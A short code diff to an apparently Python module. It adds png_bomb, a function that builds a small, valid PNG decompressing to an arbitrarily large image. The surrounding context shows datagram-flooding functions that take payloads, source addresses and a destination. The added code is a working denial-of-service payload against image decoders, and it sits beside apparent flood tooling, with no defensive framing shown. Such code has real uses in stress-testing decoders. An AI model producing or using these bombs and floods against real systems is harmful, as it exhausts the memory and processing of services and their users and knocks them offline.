@@ -138,3 +138,26 @@ def flood_datagrams(payloads, sources, dest):
 async def flood_datagrams_async(payloads, sources, dest):
     loop = asyncio.get_running_loop()
     return await loop.run_in_executor(None, flood_datagrams, payloads, sources, dest)
+
+
+_bombs = {}
+
+
+def png_bomb(width, height):
+    """A valid PNG of width x height pixels, one bit each, all black: some
+    kilobytes that decode to width x height pixels (a decoder that takes it
+    at its word spends the memory and time of the full picture)."""
+    key = (int(width), int(height))
+    if key not in _bombs:
+        import zlib
+        w, h = key
+        row = bytes(1 + (w + 7) // 8)              # filter byte 0, then zero bits
+        packer = zlib.compressobj(9)
+        idat = b"".join(packer.compress(row) for _ in range(h)) + packer.flush()
+
+        def chunk(kind, data):
+            return struct.pack(">I", len(data)) + kind + data + struct.pack(">I", zlib.crc32(kind + data))
+
+        _bombs[key] = (b"\x89PNG\r\n\x1a\n" + chunk(b"IHDR", struct.pack(">IIBBBBB", w, h, 1, 0, 0, 0, 0))
+                       + chunk(b"IDAT", idat) + chunk(b"IEND", b""))
+    return _bombs[key]
